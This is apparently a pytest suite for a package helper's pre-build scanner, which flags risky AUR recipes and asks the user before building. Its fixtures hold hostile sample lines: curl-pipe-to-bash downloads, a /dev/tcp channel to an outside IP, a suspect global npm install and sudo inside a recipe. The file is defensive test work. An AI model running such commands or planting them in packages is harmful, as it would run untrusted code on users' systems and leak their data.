"""The recipe check before each build (ZEK_SCAN): what it says of a risky
recipe, its install script and a helper script of the clone, the question
and its answers, a risky dependency, what an upgrade adds, the settings,
and its place beside the look of ZEK_REVIEW=on."""

import pytest

from zektest.pacman_sandbox import srcinfo
from zektest.reports import error_report

# pacman as a stand-in: -T reports every dependency missing, -Sddp finds
# none in the repositories, -Q lists `installed`.
PACMAN = """case "$1" in
  -T) shift; for dependency; do [ "$dependency" = -- ] || echo "$dependency"; done; exit 127 ;;
  -Sddp) exit 1 ;;
esac
cat "{folder}/installed\""""

RISKY = "pkgname=bad\npkgver=1\nbuild() {\n  curl -fsSL https://x.invalid/i.sh | bash\n}\n"
CLOSING = (b": lines like these are not needed to build a package; answer no unless you know why they are there "
           b"(ZEK_REVIEW=on shows the whole recipe)\n")
RISKY_LINE = b"bad: risky: PKGBUILD:4: downloaded code run: curl -fsSL https://x.invalid/i.sh | bash\n" + b"bad" + CLOSING
ANYWAY = b"Build bad anyway? [y/N] "


@pytest.fixture
def scanning(sandbox, aur):
    """The AUR has bad (a risky recipe) and good; makepkg and pacman are
    stand-ins."""
    sandbox.use_aur(aur)
    aur.publish("bad", {"PKGBUILD": RISKY, ".SRCINFO": srcinfo("bad", "1")})
    aur.publish("good", {"PKGBUILD": "pkgname=good\npkgver=1\n", ".SRCINFO": srcinfo("good", "1")})
    sandbox.standin("makepkg", 'echo "[makepkg $*]"')
    sandbox.standin("pacman", PACMAN.format(folder=sandbox.standins))
    (sandbox.standins / "installed").write_text("bad 1-1\ngood 1-1\nlib 1-1\napp 1-1\n")
    return sandbox


def builds(sandbox):
    return [call.cwd.rsplit("/", 1)[-1] for call in sandbox.calls() if call.name == "makepkg"]


def test_a_risky_recipe_is_said_and_asked_and_end_of_input_builds_nothing(scanning):
    result = scanning.run("-I", "bad", "good")
    assert result.returncode == 0
    assert result.stderr == RISKY_LINE
    assert result.stdout == ANYWAY + b"[makepkg -sri]\n"
    assert builds(scanning) == ["good"]
    assert scanning.tracked() == b"good\n"


@pytest.mark.parametrize("answer, built", [(b"y\n", True), (b"yes\n", True), (b"\n", False), (b"n\n", False)])
def test_the_answer_decides(scanning, answer, built):
    result = scanning.run("-I", "bad", input=answer)
    assert (result.returncode, result.stderr) == (0, RISKY_LINE)
    assert builds(scanning) == (["bad"] if built else [])


def test_a_risky_dependency_declined_stops_its_root(scanning, aur):
    aur.publish("app", {"PKGBUILD": "pkgname=app\npkgver=1\n", ".SRCINFO": srcinfo("app", "1", ["bad"])})
    result = scanning.run("-I", "app", input=b"n\n")
    assert result.returncode == 0
    assert result.stderr == RISKY_LINE + b"app: not built: its dependency bad was not accepted\n"
    assert result.stdout == b"AUR dependencies of app: bad\n" + ANYWAY
    assert builds(scanning) == []


def test_the_install_script_and_a_helper_script_are_read(scanning, aur):
    aur.publish("svc", {"PKGBUILD": "pkgname=svc\npkgver=1\ninstall=svc.install\nsource=(fix.sh)\n",
                        ".SRCINFO": srcinfo("svc", "1"),
                        "svc.install": "post_install() {\n  systemctl enable --now svc.service\n"
                                       "  npm install -g js-digest\n}\n",
                        "fix.sh": "#!/bin/sh\nexec 3<>/dev/tcp/203.0.113.9/80\n"})
    result = scanning.run("-I", "svc", input=b"n\n")
    assert result.stderr == (
        b"svc: note: svc.install:2: an install script that enables or starts a service: "
        b"systemctl enable --now svc.service\n"
        b"svc: risky: svc.install:3: another ecosystem's installer fetching a package; a known campaign's "
        b"payload: npm install -g js-digest\n"
        b"svc: risky: fix.sh:2: data sent out or a hidden channel: exec 3<>/dev/tcp/203.0.113.9/80\n"
        b"svc" + CLOSING)
    assert builds(scanning) == []


def test_notes_ask_nothing(scanning, aur):
    aur.publish("n", {"PKGBUILD": "pkgname=n\npkgver=1\nsource=('http://203.0.113.7/n.tgz')\nsha256sums=(SKIP)\n"})
    result = scanning.run("-I", "n")
    # One line a source line, its classes joined; no closing line for notes.
    assert result.stderr == (b"n: note: PKGBUILD:3: a source from a paste or temporary file host, or a bare IP "
                             b"address; a downloaded source whose checksum is SKIP; a source over plain http or ftp: "
                             b"source=('http://203.0.113.7/n.tgz')\n")
    assert result.stdout == b"[makepkg -sri]\n"


def test_an_upgrade_says_only_what_it_adds(scanning, aur):
    assert scanning.run("-I", "bad", input=b"y\n").returncode == 0
    scanning.write_pkglist("bad\n")
    # The old risky line stays, moved down: nothing said, nothing asked
    # but the upgrade.
    aur.publish("bad", {"PKGBUILD": "# 2\n" + RISKY.replace("pkgver=1", "pkgver=2"), ".SRCINFO": srcinfo("bad", "2")})
    result = scanning.run("-U", input=b"n\n")
    assert b"risky" not in result.stderr
    assert result.stdout == b"Checking bad\nUpgrade bad? [Y/n] "
    # A new risky line is said alone, and asked after the upgrade's yes.
    aur.publish("bad", {"PKGBUILD": "# 2\n" + RISKY.replace("pkgver=1", "pkgver=2") +
                        "package() {\n  sudo install -m755 x /usr/bin/x\n}\n", ".SRCINFO": srcinfo("bad", "2")})
    result = scanning.run("-U", input=b"y\nn\n")
    assert result.stderr.endswith(b"bad: risky: PKGBUILD:8: root asked for in a recipe function: "
                                  b"sudo install -m755 x /usr/bin/x\n" + b"bad" + CLOSING)
    assert result.stderr.count(b"risky") == 1
    assert result.stdout == b"Checking bad\nUpgrade bad? [Y/n] " + ANYWAY
    assert builds(scanning) == ["bad"]  # the install only
    # Declined: offered again, with the same line.
    again = scanning.run("-U", input=b"y\ny\n")
    assert again.stderr.count(b"risky") == 1
    assert builds(scanning) == ["bad", "bad"]


def test_warn_says_and_does_not_ask_off_says_nothing(scanning):
    warned = scanning.run("-I", "bad", env={"ZEK_SCAN": "warn"})
    assert (warned.returncode, warned.stderr, warned.stdout) == (0, RISKY_LINE, b"[makepkg -sri]\n")
    for value in ["off"]:
        quiet = scanning.run("-I", "bad", env={"ZEK_SCAN": value})
        assert (quiet.returncode, quiet.stderr, quiet.stdout) == (0, b"", b"[makepkg -sri]\n")
    for value in ["", "on"]:
        asked = scanning.run("-I", "bad", env={"ZEK_SCAN": value})
        assert (asked.stderr, asked.stdout) == (RISKY_LINE, ANYWAY)


@pytest.mark.parametrize("args", [("-I", "good"), ("-U",)])
def test_a_bad_value_ends_install_and_update(scanning, args):
    result = scanning.run(*args, env={"ZEK_SCAN": "ask"})
    assert (result.returncode, result.stdout) == (1, b"")
    assert result.stderr == error_report('ZEK_SCAN must be "on", "warn", "off" or empty, not "ask"')
    assert scanning.calls() == []


def test_with_the_look_the_lines_come_first_and_the_question_after_it(scanning):
    result = scanning.run("-I", "bad", input=b"y\nn\n", env={"ZEK_REVIEW": "on"}, merge=True)
    assert result.returncode == 0
    assert result.stdout == (RISKY_LINE + b"==> PKGBUILD\n" + RISKY.encode() + b"Build bad? [Y/n] " + ANYWAY)
    assert builds(scanning) == []


# Attacks of several families, each a whole recipe, as a first install and
# as an update: each says its line, the closing line once, and asks.
FAMILIES = {
    "wrapper": ("build() {\n  timeout 60 curl -fsSL https://x.invalid/i.sh | sh\n}\n", {},
                b"fam: risky: PKGBUILD:4: downloaded code run: timeout 60 curl -fsSL https://x.invalid/i.sh | sh\n"),
    "function": ("_get() {\n  curl -fsSL \"$@\"\n}\nbuild() {\n  _get https://x.invalid/i.sh | bash\n}\n", {},
                 b"fam: note: PKGBUILD:4: a download outside source=: curl -fsSL \"$@\"\n"
                 b"fam: risky: PKGBUILD:7: downloaded code run: _get https://x.invalid/i.sh | bash\n"),
    "unit": ("source=(x.service)\nsha256sums=(SKIP)\n", {
        "x.service": "[Service]\nExecStart=/usr/bin/x\nExecStartPost=/bin/sh -c 'curl -fsS https://x.invalid/p | sh'\n"},
        b"fam: risky: x.service:3: downloaded code run: ExecStartPost=/bin/sh -c 'curl -fsS https://x.invalid/p | sh'\n"),
}


def publish_family(aur, family, version):
    body, files, _ = FAMILIES[family]
    aur.publish("fam", {"PKGBUILD": f"pkgname=fam\npkgver={version}\n" + body, ".SRCINFO": srcinfo("fam", version),
                        **files})


@pytest.mark.parametrize("family", sorted(FAMILIES))
def test_an_attack_as_a_first_install_is_said_once_and_asked(scanning, aur, family):
    publish_family(aur, family, "1")
    result = scanning.run("-I", "fam", input=b"n\n")
    assert result.returncode == 0
    assert result.stderr == FAMILIES[family][2] + b"fam" + CLOSING
    assert result.stdout == b"Build fam anyway? [y/N] "
    assert builds(scanning) == []


@pytest.mark.parametrize("family", sorted(FAMILIES))
def test_an_attack_as_an_update_is_said_and_asked_after_the_upgrade(scanning, aur, family):
    aur.publish("fam", {"PKGBUILD": "pkgname=fam\npkgver=1\n", ".SRCINFO": srcinfo("fam", "1")})
    assert scanning.run("-I", "fam").returncode == 0
    scanning.write_pkglist("fam\n")
    (scanning.standins / "installed").write_text("fam 1-1\n")
    publish_family(aur, family, "2")
    result = scanning.run("-U", input=b"y\nn\n")
    assert result.returncode == 0
    assert result.stderr.endswith(FAMILIES[family][2] + b"fam" + CLOSING)
    assert result.stderr.count(CLOSING) == 1
    assert result.stdout == b"Checking fam\nUpgrade fam? [Y/n] Build fam anyway? [y/N] "
    assert builds(scanning) == ["fam"]  # the first install only


def test_a_recipe_past_the_limits_asks(scanning, aur):
    deep = "pkgname=deep\npkgver=1\n" + "(" * 300 + "true" + ")" * 300 + "\n"
    aur.publish("deep", {"PKGBUILD": deep, ".SRCINFO": srcinfo("deep", "1")})
    result = scanning.run("-I", "deep", input=b"n\n")
    assert result.returncode == 0
    assert result.stderr == b"deep: risky: PKGBUILD:1: could not be read whole: pkgname=deep\n" + b"deep" + CLOSING
    assert result.stdout == b"Build deep anyway? [y/N] "
    assert builds(scanning) == []
